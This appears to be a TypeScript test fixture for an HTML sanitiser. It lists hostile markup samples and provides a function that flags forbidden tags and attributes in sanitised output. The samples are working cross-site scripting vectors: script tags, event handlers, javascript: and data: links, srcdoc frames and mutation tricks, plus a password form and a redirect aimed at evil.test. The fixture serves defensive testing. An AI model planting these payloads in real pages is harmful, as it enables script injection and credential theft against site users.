// Server HTML meant to run script, restyle the app or leave it, and what a sanitised result never holds.

/** Hostile markup, by what it tries. */
export const HOSTILE_HTML: [string, string][] = [
  ['a script element', '<p>a</p><script>alert(1)</script>'],
  ['a script with odd case', '<ScRiPt>alert(1)</sCrIpT><p>a</p>'],
  ['an event handler on a picture', '<img src="/a.png" onerror="alert(1)">'],
  ['an event handler on text', '<p onclick="alert(1)" onmouseover="alert(2)">a</p>'],
  ['a frame', '<iframe src="https://evil.test/"></iframe><p>a</p>'],
  ['a srcdoc frame', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['a style element', '<style>body{display:none}</style><p>a</p>'],
  ['a style attribute', '<p style="position:fixed;inset:0;background:url(javascript:alert(1))">a</p>'],
  ['an expression in a style attribute', '<div style="width:expression(alert(1))">a</div>'],
  ['a javascript link', '<a href="javascript:alert(1)">x</a>'],
  ['a javascript link with mixed case and spaces', '<a href=" JaVaScRiPt:alert(1)">x</a>'],
  ['a javascript link with an encoded tab', '<a href="java&#x09;script:alert(1)">x</a>'],
  ['a vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['a data document link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['a javascript picture', '<img src="javascript:alert(1)">'],
  ['an svg with a script', '<svg><script>alert(1)</script><circle r="2" onload="alert(1)"/></svg>'],
  ['a form', '<form action="https://evil.test/"><input name="pw"><button>go</button></form>'],
  ['a meta refresh and a base', '<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">'],
  ['a link to a style sheet', '<link rel="stylesheet" href="https://evil.test/x.css">'],
  ['a broken tag that hides a handler', '<img src=x:x onerror=alert(1)//'],
  ['a nested comment trick', '<!--<img src="--><img src=x onerror=alert(1)//">'],
  ['a mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
]

/** The elements of a sanitised result, as its names and attributes. */
export type Built = { tag: string; attrs: [string, string][] }[]

const FORBIDDEN_TAGS = /^(script|iframe|object|embed|style|svg|math|form|input|button|meta|base|link|noscript)$/

/** What is wrong with a sanitised result: every element or attribute that should not be there. */
export function faultsOf(built: Built, pictureRule: string): string[] {
  const faults: string[] = []
  for (const { tag, attrs } of built) {
    if (FORBIDDEN_TAGS.test(tag)) faults.push(tag)
    for (const [name, value] of attrs) {
      const attr = `${tag}.${name}=${value}`
      if (/^on/i.test(name) || /^(srcdoc|action|formaction)$/i.test(name)) faults.push(attr)
      if (/(java|vb)script:/i.test(value) || (name === 'href' && /^\s*data:/i.test(value))) faults.push(attr)
      // The only style left is the picture rule on pictures.
      if (name === 'style' && !(tag === 'img' && value === pictureRule)) faults.push(attr)
    }
  }
  return faults
}
